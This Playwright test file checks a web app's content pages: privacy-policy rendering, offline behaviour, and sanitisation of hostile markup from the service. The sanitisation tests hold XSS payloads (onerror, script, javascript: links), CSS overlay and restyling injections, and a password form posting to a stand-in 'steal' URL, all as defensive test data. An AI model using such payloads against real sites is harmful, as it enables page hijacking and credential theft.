/*
 * Checks how texts delivered by the service are shown: real formatted content, markup that tries
 * to run script, markup that tries to restyle the page or collect input, and no connection at all.
 * The two markup tests replace the service's reply before the app loads, then look both at what is
 * left in the content element and at the effect on the page around it.
 */
import { expect, test, type Page } from '@playwright/test';
import { recordDialogs } from '../support/dialogs';
import { watchRequests } from '../support/requests';
import { ContentPage } from '../pages/content';
import { WelcomePage } from '../pages/welcome';

/** The service's own texts are harmless, so a hostile reply stands in for a compromised one. */
function serveContent(page: Page, path: string, markup: string) {
  // The path goes into the pattern unescaped and without an end anchor, so a query string after it
  // still matches.
  return page.route(new RegExp(`/api/content/${path}`), (route) =>
    route.fulfill({ json: { Success: true, Payload: markup } }),
  );
}

test('the privacy policy shows as formatted content and counts the page view', async ({ page }) => {
  const metrics = watchRequests(page, '/diagnostics/metric');
  await page.goto('/');
  await new WelcomePage(page).link('Privacy policy').click();
  const { content } = new ContentPage(page, 'privacy');
  await expect(content.getByRole('heading', { name: 'Privacy policy' })).toBeVisible();
  await expect(content.locator('ul li').first()).toBeVisible();
  // Polled because the metric is sent independently of the content, and matched with `toContain`
  // so other metrics may come as well.
  await expect
    .poll(() => metrics.map((request) => new URLSearchParams(request.postData() ?? '').get('name')))
    .toContain('AppPageView:Privacy');
});

test('markup from the service never runs in the page', async ({ page }) => {
  await serveContent(
    page,
    'whycreateaccount',
    '<h2>Why</h2><img src="x" onerror="window.ran = true"><script>window.ran = true</script><a href="javascript:window.ran=true">link</a>',
  );
  await page.goto('/#whycreateaccount');
  const { content } = new ContentPage(page, 'whycreateaccount');
  // `exact` matters because a name given as a string otherwise matches any heading that merely
  // contains it.
  await expect(content.getByRole('heading', { name: 'Why', exact: true })).toBeVisible();
  // Looks at the markup itself, since a script element inserted through `innerHTML` would not run
  // and the flag checked below would miss it.
  expect(await content.innerHTML()).not.toMatch(/onerror|<script|javascript:/);
  // The link loses its script address but its text stays readable.
  await expect(content).toContainText('link');
  expect(await page.evaluate(() => (window as { ran?: boolean }).ran)).toBeUndefined();
});

test('markup from the service cannot restyle the app or ask for input', async ({ page }) => {
  await serveContent(
    page,
    'privacypolicy',
    '<h2>Policy</h2><style>body { background: rgb(255, 0, 0) }</style>' +
      '<link rel="stylesheet" href="data:text/css,body%7Bbackground:red%7D">' +
      '<p style="position: fixed; inset: 0">Covered</p>' +
      '<form action="https://example.com/steal"><input type="password"><button>Send</button></form>',
  );
  await page.goto('/#privacy');
  const { content } = new ContentPage(page, 'privacy');
  await expect(content.getByRole('heading', { name: 'Policy' })).toBeVisible();
  // The paragraph survives without its inline style, so it falls back to the default position and
  // covers nothing.
  await expect(content.getByText('Covered')).toHaveCSS('position', 'static');
  await expect(content.locator('style, link, form, input, button')).toHaveCount(0);
  await expect(page.locator('body')).not.toHaveCSS('background-color', 'rgb(255, 0, 0)');
});

test('offline, the privacy page stays empty and shows no message', async ({ page, context }) => {
  const dialogs = recordDialogs(page);
  await page.goto('/');
  await new WelcomePage(page).expectShown();
  // The app has to be loaded before the connection goes; changing the hash afterwards needs no new
  // document.
  await context.setOffline(true);
  await page.evaluate(() => (window.location.hash = 'privacy'));
  const privacy = new ContentPage(page, 'privacy');
  await privacy.expectShown();
  // Offline the request fails at once, without a network round trip; give its completion a moment.
  await page.waitForTimeout(300);
  await expect(privacy.content).toBeEmpty();
  await expect(privacy.root.locator('.offline-notice')).toHaveCount(0);
  expect(dialogs.messages).toEqual([]);
});
